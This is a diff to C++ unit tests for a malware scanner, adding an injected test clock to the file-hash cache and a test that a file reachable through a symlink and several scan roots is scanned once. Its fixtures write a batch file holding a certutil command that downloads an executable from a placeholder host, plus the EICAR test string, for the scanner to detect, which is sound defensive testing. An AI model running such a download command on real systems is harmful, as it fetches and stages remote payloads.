@@ -11,6 +11,7 @@
 #include "engine/cache.h"
 #include "engine/yara.h"
 #include "private_folder.h"
+#include "test_clock.h"
 #include "zip_fixture.h"
 
 namespace {
@@ -51,9 +52,10 @@ class ScanRun : public testing::Test {
 
   PrivateFolder folder_;
   const std::filesystem::path files_ = folder_.path() / "files";
+  TestClock clock_;
   state::AppState state_;
   std::shared_ptr<db::Database> store_ = db::Database::open(folder_.path()).value();
-  std::shared_ptr<engine::FileHashCache> cache_ = engine::FileHashCache::open(*store_).value();
+  std::shared_ptr<engine::FileHashCache> cache_ = engine::FileHashCache::open(*store_, clock_).value();
   const engine::YaraEngine rules_{folder_.path() / "rules"};
   const engine::AiEngine classifier_{folder_.path() / "models"};
   std::vector<std::filesystem::path> quarantined_;
@@ -76,7 +78,7 @@ TEST_F(ScanRun, TellsAndRemembersWhatItFound) {
   write("run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
   write("test\xFF.com", eicar());
   std::filesystem::create_directories(files_ / "node_modules/x");
-  std::this_thread::sleep_for(30ms);  // files of this very moment are not remembered
+  clock_.turn(1h);  // files of the last minute are not remembered
   scan("custom");
 
   const state::ScanState done = now();
@@ -109,6 +111,18 @@ TEST_F(ScanRun, TellsAndRemembersWhatItFound) {
   scan("custom");
   EXPECT_EQ(now().unchanged, 3u);
   EXPECT_THAT(now().threats, SizeIs(2));
+}
+
+TEST_F(ScanRun, LooksAtAFileOnceHoweverManyPlacesHoldIt) {
+  std::filesystem::create_directories(files_ / "Documents/Downloads");
+  std::filesystem::create_directory_symlink(files_ / "Documents", files_ / "link");
+  const std::string alone = write("Documents/a.txt", "clean");
+  write("Documents/Downloads/run.bat", "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n");
+  const std::vector<std::string> places = {files_ / "link", files_ / "Documents", alone,
+                                           files_ / "Documents/Downloads"};
+  engine::run_scan({"custom", places}, services_, begin("custom"));
+  EXPECT_EQ(now().files_scanned, 2u);
+  EXPECT_THAT(now().threats, SizeIs(1));
 }
 
 TEST_F(ScanRun, ClosesEarlierFindingsOnlyAfterAFullLook) {
